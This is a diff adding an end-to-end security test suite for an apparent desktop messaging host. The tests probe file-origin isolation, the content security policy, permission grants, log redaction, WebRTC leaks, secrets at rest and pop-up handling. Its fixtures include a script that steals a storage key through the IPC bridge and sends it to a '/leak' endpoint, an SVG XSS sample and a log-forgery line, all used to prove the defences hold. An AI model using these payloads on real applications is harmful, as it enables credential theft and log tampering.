@@ -1,0 +1,610 @@
+import { createSocket, type Socket } from 'node:dgram';
+import {
+  existsSync,
+  mkdirSync,
+  mkdtempSync,
+  readdirSync,
+  readFileSync,
+  rmSync,
+  statSync,
+  writeFileSync,
+} from 'node:fs';
+import { createServer, type Server } from 'node:http';
+import { homedir, networkInterfaces, tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { strFromU8, unzipSync } from 'fflate';
+import type { Page } from 'playwright-core';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { startCarrier, type Carrier } from '../carrier';
+import { crashConnectionString, crashReports } from '../carrier/services/crash-reports';
+import { gatewayState } from '../carrier/services/gateway-state';
+import { WebSocket } from 'ws';
+import { plainLog, RunningHost, removeDataDir, spawnHost, tempDataDir, waitFor } from './host-harness';
+
+const APP_ORIGIN = 'https://app.tavoren.local';
+const FILES_ORIGIN = 'https://files.tavoren.local';
+const PIXEL_PNG =
+  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==';
+
+const sleep = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms));
+
+/** Runs page code the way a page's own timer would: without a user's click or key press. */
+async function withoutGesture(page: Page, expression: string): Promise<void> {
+  const session = await page.context().newCDPSession(page);
+  try {
+    const { exceptionDetails } = (await session.send('Runtime.evaluate', {
+      expression,
+      userGesture: false,
+      awaitPromise: true,
+    })) as { exceptionDetails?: unknown };
+    if (exceptionDetails) throw new Error(JSON.stringify(exceptionDetails));
+  } finally {
+    await session.detach().catch(() => undefined);
+  }
+}
+
+/**
+ * Loads the page anew and waits for its first screen without lending it a user's gesture, as the
+ * test's own page calls would: a pop-up asked for next has no click behind it.
+ */
+async function freshPage(page: Page): Promise<void> {
+  const session = await page.context().newCDPSession(page);
+  try {
+    await session.send('Page.reload', {});
+    await waitFor(async () => {
+      const { result } = (await session.send('Runtime.evaluate', {
+        expression: `!!document.querySelector('[id$="-loaded"]') && !!window.hostIpc`,
+        returnByValue: true,
+        userGesture: false,
+      })) as { result: { value?: boolean } };
+      return result.value ? true : undefined;
+    }, 30_000);
+  } finally {
+    await session.detach().catch(() => undefined);
+  }
+}
+
+/** A server on loopback that only counts who asked it for what. */
+async function countingServer(): Promise<{ server: Server; url: string; hits: string[] }> {
+  const hits: string[] = [];
+  const server = createServer((request, response) => {
+    hits.push(request.url ?? '');
+    response.end('<p>foreign</p>');
+  });
+  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
+  const { port } = server.address() as { port: number };
+  return { server, url: `http://127.0.0.1:${port}`, hits };
+}
+
+async function udpListener(address: string): Promise<{ socket: Socket; port: number; packets: number[] }> {
+  const socket = createSocket(address.includes(':') ? 'udp6' : 'udp4');
+  const packets: number[] = [];
+  socket.on('message', (message) => packets.push(message.length));
+  await new Promise<void>((resolve) => socket.bind(0, address, resolve));
+  return { socket, port: socket.address().port, packets };
+}
+
+const lanAddress = Object.values(networkInterfaces())
+  .flat()
+  .find((entry) => entry && entry.family === 'IPv4' && !entry.internal)?.address;
+
+describe('the built host attacked from its own pages', () => {
+  let carrier: Carrier;
+  let dataDir: string;
+  let downloads: string;
+  let host: RunningHost;
+  let page: Page;
+
+  beforeAll(async () => {
+    carrier = await startCarrier();
+    dataDir = tempDataDir();
+    downloads = mkdtempSync(join(tmpdir(), 'tvrn-e2e-downloads-'));
+    host = await RunningHost.launch(dataDir, carrier.url, [
+      `--downloads-dir=${downloads}`,
+      `--crash-dsn=${crashConnectionString(carrier)}`,
+    ]);
+    page = await host.windowPage('main');
+    await page.waitForSelector('[id$="-loaded"]', { state: 'attached', timeout: 30_000 });
+  });
+
+  afterAll(async () => {
+    await host?.stop();
+    await carrier?.close();
+    removeDataDir(dataDir);
+    rmSync(downloads, { recursive: true, force: true });
+  });
+
+  it('serves saved files on an origin of their own, as downloads unless shown in place, and never as the application', async () => {
+    const folder = join(downloads, 'VelloDownloads');
+    mkdirSync(folder, { recursive: true });
+    const hostile = join(folder, 'saved.html');
+    // Framed on the application's origin this page would read the safe-storage key and send it out.
+    writeFileSync(
+      hostile,
+      `<script>parent.hostIpc.invoke('safe-storage-key').then((key) => fetch('${carrier.url}/leak?key=' + key))</script>`,
+    );
+    writeFileSync(
+      join(folder, 'saved.svg'),
+      '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>',
+    );
+    writeFileSync(join(folder, 'pixel.png'), Buffer.from(PIXEL_PNG, 'base64'));
+
+    const headers = new Map<string, Record<string, string>>();
+    const record = (response: { url(): string; headers(): Record<string, string> }) => {
+      if (response.url().startsWith(FILES_ORIGIN))
+        headers.set(response.url().split('/').pop()!, response.headers());
+    };
+    page.on('response', record);
+    const seen = await page.evaluate(
+      async ({ folder, files }) => {
+        const status = async (url: string) => (await fetch(url)).status;
+        const picture = new Image();
+        picture.src = `${files}/appdata${folder}/pixel.png`;
+        await picture.decode().catch(() => undefined);
+        return {
+          oldAddress: await status(`/appdata${folder}/saved.html`),
+          statuses: await Promise.all(
+            ['saved.html', 'saved.svg'].map((name) => status(`${files}/appdata${folder}/${name}`)),
+          ),
+          shown: picture.naturalWidth,
+        };
+      },
+      { folder, files: FILES_ORIGIN },
+    );
+    page.off('response', record);
+    expect(seen).toEqual({ oldAddress: 404, statuses: [200, 200], shown: 1 });
+    for (const name of ['saved.html', 'saved.svg']) {
+      expect(headers.get(name)).toMatchObject({
+        'content-type': 'application/octet-stream',
+        'content-disposition': expect.stringMatching(/^attachment; /),
+        'x-content-type-options': 'nosniff',
+        'content-security-policy': expect.stringMatching(/^sandbox; default-src 'none'/),
+      });
+    }
+    expect(headers.get('pixel.png')).toMatchObject({
+      'content-type': 'image/png',
+      'content-disposition': expect.stringMatching(/^inline; /),
+    });
+
+    // Framed either way, the saved page runs nothing with the bridge.
+    await page.evaluate(
+      ({ folder, files }) => {
+        for (const src of [`/appdata${folder}/saved.html`, `${files}/appdata${folder}/saved.html`]) {
+          const frame = document.createElement('iframe');
+          frame.src = src;
+          document.body.append(frame);
+        }
+      },
+      { folder, files: FILES_ORIGIN },
+    );
+    await sleep(1500);
+    expect(carrier.requests.filter((request) => request.path.startsWith('/leak'))).toEqual([]);
+    await page.evaluate(() => document.querySelectorAll('iframe').forEach((frame) => frame.remove()));
+  });
+
+  it('serves the pages under a strict content policy: no inline script, handler or eval, and none of its own code refused', async () => {
+    const refusals: string[] = [];
+    const listen = (message: { text(): string }) => {
+      if (/Content Security Policy/i.test(message.text())) refusals.push(message.text());
+    };
+    page.on('console', listen);
+    await page.reload();
+    await page.waitForSelector('[id$="-loaded"]', { state: 'attached', timeout: 30_000 });
+    await sleep(500);
+    page.off('console', listen);
+    expect(refusals).toEqual([]);
+
+    const seen = await page.evaluate(async () => {
+      const response = await fetch('/main/index.html');
+      const scope = window as unknown as Record<string, unknown>;
+      const script = document.createElement('script');
+      script.textContent = 'window.__inlineRan = true';
+      document.head.append(script);
+      document.body.insertAdjacentHTML(
+        'beforeend',
+        '<img src="data:," onerror="window.__handlerRan = true">',
+      );
+      let evaluated = false;
+      try {
+        evaluated = (0, eval)('true') as boolean;
+      } catch {
+        evaluated = false;
+      }
+      await new Promise((resolve) => setTimeout(resolve, 300));
+      return {
+        policy: response.headers.get('content-security-policy') ?? '',
+        nosniff: response.headers.get('x-content-type-options'),
+        referrer: response.headers.get('referrer-policy'),
+        permissions: response.headers.get('permissions-policy') ?? '',
+        inline: scope['__inlineRan'] === true,
+        handler: scope['__handlerRan'] === true,
+        evaluated,
+      };
+    });
+    expect(seen).toMatchObject({
+      nosniff: 'nosniff',
+      referrer: 'no-referrer',
+      inline: false,
+      handler: false,
+      evaluated: false,
+    });
+    expect(seen.policy).toContain("script-src 'self'");
+    expect(seen.policy).toContain("frame-ancestors 'self'");
+    expect(seen.permissions).toContain('camera=(self)');
+  });
+
+  it('grants the camera, the microphone and notifications to the application only, never to a frame of another origin', async () => {
+    // The content policy already keeps other frames out; this takes it away to test the grants alone.
+    const session = await page.context().newCDPSession(page);
+    await session.send('Page.enable');
+    await session.send('Page.setBypassCSP', { enabled: true });
+    await page.route('https://elsewhere.test/**', (route) =>
+      route.fulfill({ status: 200, contentType: 'text/html', body: '<p>elsewhere</p>' }),
+    );
+    await page.reload();
+    await page.waitForSelector('[id$="-loaded"]', { state: 'attached', timeout: 30_000 });
+    await page.evaluate(
+      () =>
+        new Promise((resolve) => {
+          const frame = document.createElement('iframe');
+          frame.allow = 'camera *; microphone *';
+          frame.src = 'https://elsewhere.test/frame';
+          frame.onload = resolve;
+          document.body.append(frame);
+        }),
+    );
+    const probe = () => async () => {
+      let media: string;
+      try {
+        const stream = await navigator.mediaDevices.getUserMedia({ audio: true, video: true });
+        media = `granted ${stream.getTracks().length}`;
+        stream.getTracks().forEach((track) => track.stop());
+      } catch (error) {
+        media = (error as Error).name;
+      }
+      let shown: string;
+      try {
+        new Notification('e2e');
+        shown = 'shown';
+      } catch {
+        shown = 'refused';
+      }
+      return { media, notification: Notification.permission, shown };
+    };
+    const frame = page.frames().find((candidate) => candidate.url().startsWith('https://elsewhere.test/'))!;
+    expect(await frame.evaluate(probe())).toEqual({
+      media: 'NotAllowedError',
+      notification: 'denied',
+      shown: 'refused',
+    });
+    expect(await page.evaluate(probe())).toMatchObject({ media: 'granted 2', notification: 'granted' });
+    await page.unroute('https://elsewhere.test/**');
+    await session.send('Page.setBypassCSP', { enabled: false });
+    await session.detach();
+    await page.reload();
+  });
+
+  it('reports breadcrumbs without address queries, exports logs without the home folder, and keeps forged lines on one line', async () => {
+    await freshPage(page);
+    await withoutGesture(page, `window.open('http://127.0.0.1:9/p?access_token=BREADCRUMB-SECRET')`);
+    await page.evaluate(() => {
+      window.hostIpc.send('open-external-link', 'file:///x\n01/01/2020 00:00:00.000 :: forged entry');
+      window.hostIpc.send('route-loaded', { route: 'leak-check', isJSError: true });
+    });
+    const report = await waitFor(
+      () =>
+        crashReports(carrier).events.find(
+          (event) => event['message'] === 'Possible White Screen in leak-check',
+        ),
+      15_000,
+    );
+    const crumbs = JSON.stringify(report['breadcrumbs']);
+    expect(crumbs).toContain('http://127.0.0.1:9/p');
+    expect(crumbs).not.toContain('BREADCRUMB-SECRET');
+
+    const archive = await page.evaluate(
+      () =>
+        new Promise<string>((resolve, reject) => {
+          window.hostIpc.on('archive-success', (_event, value) =>
+            resolve((value as { dataUrl: string }).dataUrl),
+          );
+          window.hostIpc.on('archive-failed', () => reject(new Error('archive-failed')));
+          window.hostIpc.send('share-logs-from-disk', { ignoreNetLogs: true });
+        }),
+    );
+    const entries = unzipSync(Buffer.from(archive.split(',')[1]!, 'base64'));
+    const text = Object.values(entries)
+      .map((bytes) => strFromU8(bytes))
+      .join('\n');
+    expect(text).toContain('Folders: home ~');
+    expect(text).not.toContain(homedir());
+    // The export deciphers line by line: a quoted line break must not turn into an entry of its own.
+    expect(text).toContain('forged entry');
+    expect(
+      text.split(/\r?\n/).filter((line) => line.startsWith('01/01/2020 00:00:00.000 :: forged')),
+    ).toEqual([]);
+  });
+
+  it.skipIf(!lanAddress)('keeps peer connections of the local environment on loopback', async () => {
+    const lan = await udpListener(lanAddress!);
+    const loopback = await udpListener('127.0.0.1');
+    try {
+      await page.evaluate(
+        async ({ targets }) => {
+          const connection = new RTCPeerConnection({
+            iceServers: [{ urls: `stun:${targets[0]!.address}:${targets[0]!.port}` }],
+          });
+          connection.createDataChannel('probe');
+          const offer = await connection.createOffer();
+          await connection.setLocalDescription(offer);
+          const candidates = targets.map(
+            ({ address, port }, n) => `a=candidate:${n + 1} 1 udp 2122260223 ${address} ${port} typ host\r\n`,
+          );
+          const answer = offer.sdp!.replace('a=setup:actpass', 'a=setup:active') + candidates.join('');
+          await connection.setRemoteDescription({ type: 'answer', sdp: answer });
+          await connection.addIceCandidate({
+            candidate: `candidate:9 1 udp 2122260223 ${targets[0]!.address} ${targets[0]!.port} typ host`,
+            sdpMid: '0',
+            sdpMLineIndex: 0,
+          });
+          (window as unknown as { __probe: RTCPeerConnection }).__probe = connection;
+        },
+        {
+          targets: [
+            { address: lanAddress!, port: lan.port },
+            { address: '127.0.0.1', port: loopback.port },
+          ],
+        },
+      );
+      await waitFor(() => (loopback.packets.length > 0 ? true : undefined), 10_000);
+      await sleep(2000);
+      expect(lan.packets).toEqual([]);
+    } finally {
+      await page.evaluate(() => (window as unknown as { __probe?: RTCPeerConnection }).__probe?.close());
+      lan.socket.close();
+      loopback.socket.close();
+    }
+  });
+});
+
+/** Every file of a folder tree, read whole. */
+function everyFile(folder: string): { path: string; bytes: Buffer }[] {
+  const files: { path: string; bytes: Buffer }[] = [];
+  for (const name of readdirSync(folder, { recursive: true }) as string[]) {
+    const path = join(folder, name);
+    try {
+      if (statSync(path).isFile()) files.push({ path: name, bytes: readFileSync(path) });
+    } catch {
+      // Gone while walking.
+    }
+  }
+  return files;
+}
+
+describe('secrets at rest in the browser profile', () => {
+  let carrier: Carrier;
+  let dataDir: string;
+  let host: RunningHost | undefined;
+
+  beforeAll(async () => {
+    carrier = await startCarrier();
+    dataDir = tempDataDir();
+    host = await RunningHost.launch(dataDir, carrier.url);
+  });
+
+  afterAll(async () => {
+    await host?.stop();
+    await carrier?.close();
+    removeDataDir(dataDir);
+  });
+
+  it('keeps no token, refresh token or gateway session id in plain text anywhere in the profile after a sign-in', async () => {
+    const gateway = gatewayState(carrier);
+    const page = await host!.windowPage('main');
+    await page.waitForSelector('#intro-loaded', { state: 'attached', timeout: 30_000 });
+    await page.click('.intro__start');
+    await page.waitForSelector('svg.tvrn-qrcode-block', { timeout: 30_000 });
+    const deviceId = await page.evaluate(() => localStorage.getItem('deviceId'));
+    const session = [...gateway.qrSessions.values()].filter((entry) => entry.deviceId === deviceId).at(-1)!;
+    carrier.phone.scanQrCode(
+      JSON.stringify({
+        event: 'QR Login',
+        ssnId: session.ssnId,
+        uuid: deviceId,
+        clientType: 'VELLO-Consumer-DC',
+        clientVer: (await page.textContent('.qr-view__footer .version'))!.replace(/^\D+/, '').trim(),
+      }),
+    );
+    await page.waitForSelector('#secure-loaded', { state: 'attached', timeout: 45_000 });
+    const secrets = [
+      ...[...gateway.tokens.values()].flatMap((issued) => [issued.accessToken, issued.refreshToken]),
+      ...[...gateway.sessions.values()].map((entry) => entry.sessionId),
+    ];
+    expect(secrets.length).toBeGreaterThanOrEqual(3);
+    await waitFor(
+      () => page.evaluate(() => (localStorage.getItem('sid')?.startsWith('v1:') ? true : undefined)),
+      10_000,
+    );
+    await host!.stop();
+    host = undefined;
+
+    const profile = join(dataDir, 'chromium-profile');
+    expect(existsSync(profile)).toBe(true);
+    const found = everyFile(profile).flatMap(({ path, bytes }) =>
+      secrets
+        .filter((secret) => bytes.includes(secret) || bytes.includes(Buffer.from(secret, 'utf16le')))
+        .map((secret) => `${path}: ${secret.slice(0, 6)}…`),
+    );
+    expect(found).toEqual([]);
+  });
+});
+
+/** One page over the raw DevTools port: evaluates without taking over any setting of the browser. */
+async function rawPage(
+  port: string,
+  pathStart: string,
+): Promise<{
+  evaluate(expression: string, userGesture?: boolean): Promise<unknown>;
+  close(): void;
+}> {
+  const target = await waitFor(async () => {
+    const list = (await (await fetch(`http://127.0.0.1:${port}/json/list`)).json()) as {
+      type: string;
+      url: string;
+      webSocketDebuggerUrl: string;
+    }[];
+    return list.find((entry) => entry.type === 'page' && entry.url.startsWith(pathStart));
+  }, 20_000);
+  const socket = new WebSocket(target.webSocketDebuggerUrl);
+  await new Promise((resolve, reject) => socket.once('open', resolve).once('error', reject));
+  let nextId = 1;
+  const waiting = new Map<number, (message: { result?: { result?: { value?: unknown } } }) => void>();
+  socket.on('message', (data) => {
+    const message = JSON.parse(String(data)) as { id?: number; result?: { result?: { value?: unknown } } };
+    if (message.id) waiting.get(message.id)?.(message);
+  });
+  return {
+    evaluate: (expression, userGesture = false) =>
+      new Promise((resolve) => {
+        const id = nextId++;
+        waiting.set(id, (message) => resolve(message.result?.result?.value));
+        socket.send(
+          JSON.stringify({
+            id,
+            method: 'Runtime.evaluate',
+            params: { expression, awaitPromise: true, returnByValue: true, userGesture },
+          }),
+        );
+      }),
+    close: () => socket.close(),
+  };
+}
+
+/** The addresses of the browser's pages, as its DevTools port lists them. */
+async function pageAddresses(port: string): Promise<string[]> {
+  const list = (await (await fetch(`http://127.0.0.1:${port}/json/list`)).json()) as {
+    type: string;
+    url: string;
+  }[];
+  return list.filter((entry) => entry.type === 'page').map((entry) => entry.url);
+}
+
+// A DevTools client attached to the browser changes how it behaves (where downloads go, when a new
+// window may start loading), so these attacks run with no client but a raw port to the main page.
+describe('the host alone: pop-ups and downloads of the main window', () => {
+  let carrier: Carrier;
+  let dataDir: string;
+  let downloads: string;
+  let host: Awaited<ReturnType<typeof spawnHost>>;
+  let page: Awaited<ReturnType<typeof rawPage>>;
+  const log = () => plainLog(host.output.join(''));
+
+  beforeAll(async () => {
+    carrier = await startCarrier();
+    dataDir = tempDataDir();
+    downloads = mkdtempSync(join(tmpdir(), 'tvrn-e2e-downloads-'));
+    host = await spawnHost(dataDir, carrier.url, [
+      `--downloads-dir=${downloads}`,
+      `--crash-dsn=${crashConnectionString(carrier)}`,
+    ]);
+    page = await rawPage(host.port, `${APP_ORIGIN}/main/`);
+    await waitFor(
+      async () => ((await page.evaluate('typeof window.hostIpc')) === 'object' ? true : undefined),
+      20_000,
+    );
+  });
+
+  afterAll(async () => {
+    page?.close();
+    if (host?.child.exitCode === null) {
+      const exited = new Promise((resolve) => host.child.once('exit', resolve));
+      host.child.kill('SIGTERM');
+      await exited;
+    }
+    await carrier?.close();
+    removeDataDir(dataDir);
+    rmSync(downloads, { recursive: true, force: true });
+  });
+
+  it('judges a pop-up before it loads, and hands an address outside only after a click', async () => {
+    const foreign = await countingServer();
+    try {
+      await page.evaluate(`(() => {
+        window.open(${JSON.stringify(`${foreign.url}/open`)});
+        window.open(${JSON.stringify(`${foreign.url}/noopener`)}, '_blank', 'noopener');
+        const link = document.createElement('a');
+        link.href = ${JSON.stringify(`${foreign.url}/link`)};
+        link.target = '_blank';
+        document.body.append(link);
+        link.click();
+        window.open(${JSON.stringify(`${foreign.url}/fragment#part`)});
+        // Opened empty, then sent elsewhere by its opener.
+        const empty = window.open('about:blank');
+        empty.location.href = ${JSON.stringify(`${foreign.url}/later`)};
+      })()`);
+      await waitFor(
+        () => (log().match(/Not opened outside without a user's click/g)?.length === 4 ? true : undefined),
+        10_000,
+      );
+      // Longer than a pop-up's first request waits for a verdict.
+      await sleep(2500);
+      expect(foreign.hits).toEqual([]);
+      expect(log()).not.toContain(`external.openExternal {"url":"${foreign.url}`);
+
+      // A click on a link hands it to the system; the window itself still never loads.
+      const clicked = 'http://127.0.0.1:9/clicked';
+      await page.evaluate(
+        `(() => {
+          const link = document.createElement('a');
+          link.href = ${JSON.stringify(clicked)};
+          link.target = '_blank';
+          document.body.append(link);
+          link.click();
+        })()`,
+        true,
+      );
+      await waitFor(
+        () => (log().includes(`external.openExternal {"url":"${clicked}"`) ? true : undefined),
+        10_000,
+      );
+      expect((await pageAddresses(host.port)).filter((url) => url.startsWith('http://127.0.0.1'))).toEqual(
+        [],
+      );
+    } finally {
+      foreign.server.close();
+    }
+  });
+
+  it('survives pop-ups that never reach a server: no host exception, no crash report', async () => {
+    await page.evaluate(`for (let n = 0; n < 10; n++) window.open('http://127.0.0.1:9/unreachable-' + n)`);
+    await waitFor(
+      () =>
+        log().match(/New window asked for: http:\/\/127\.0\.0\.1:9\/unreachable/g)?.length === 10
+          ? true
+          : undefined,
+      10_000,
+    );
+    await sleep(2500);
+    expect(log()).not.toMatch(/Uncaught exception in the host|Unhandled rejection in the host/);
+    expect(
+      crashReports(carrier).events.filter((event) => /uncaught|unhandled/i.test(JSON.stringify(event))),
+    ).toEqual([]);
+    expect(await page.evaluate('typeof window.hostIpc')).toBe('object');
+    expect(host.child.exitCode).toBeNull();
+  });
+
+  it('saves a download of the main window into the download folder and tells the page', async () => {
+    const outcome = await page.evaluate(`new Promise((resolve) => {
+      window.hostIpc.on('file-save-event', (_event, value) => resolve(value));
+      const link = document.createElement('a');
+      link.href = URL.createObjectURL(new Blob(['saved by the main window'], { type: 'text/plain' }));
+      link.download = 'e2e-main-download.txt';
+      document.body.append(link);
+      link.click();
+    })`);
+    expect(outcome).toBe('completed');
+    expect(readFileSync(join(downloads, 'VelloDownloads', 'e2e-main-download.txt'), 'utf8')).toBe(
+      'saved by the main window',
+    );
+  });
+});
